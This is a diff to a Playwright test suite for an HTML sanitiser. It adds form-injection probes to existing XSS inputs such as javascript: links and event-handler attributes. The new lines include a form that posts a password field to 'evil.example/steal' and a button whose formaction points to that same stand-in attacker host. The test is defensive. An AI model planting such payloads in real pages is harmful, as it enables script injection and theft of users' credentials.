@@ -29,7 +29,7 @@ test.beforeEach(async ({ page }) => {
 
 test.describe('sanitiser', () => {
   for (const kind of ['server', 'trusted'] as const) {
-    test(`${kind} markup loses scripts, event handlers and script addresses`, async ({ page }) => {
+    test(`${kind} markup loses scripts, event handlers, script addresses and form controls`, async ({ page }) => {
       const probe = await renderProbe(
         page,
         [
@@ -39,11 +39,15 @@ test.describe('sanitiser', () => {
           '<a class="js" href="javascript:window.__pwned = 4">weiter</a>',
           '<iframe src="javascript:window.__pwned = 5"></iframe>',
           '<b onmouseover="window.__pwned = 6">fett</b>',
+          '<form action="https://evil.example/steal" method=post><input name=pw type=password>',
+          '<textarea name=t></textarea><select name=s><option>a</option></select><button>Senden</button></form>',
+          '<input type=hidden name=x value=1><button formaction="https://evil.example/">Los</button>',
         ].join(''),
         kind,
       );
       await expect(probe.locator('b')).toHaveText('fett');
       await expect(probe.locator('script, iframe')).toHaveCount(0);
+      await expect(probe.locator('form, input, button, textarea, select')).toHaveCount(0);
       await expect(probe.locator('img')).toHaveAttribute('alt', 'Bild');
       await expect(probe.locator('[onerror], [onmouseover]')).toHaveCount(0);
       await expect(probe.locator('a.js')).not.toHaveAttribute('href', /javascript/);
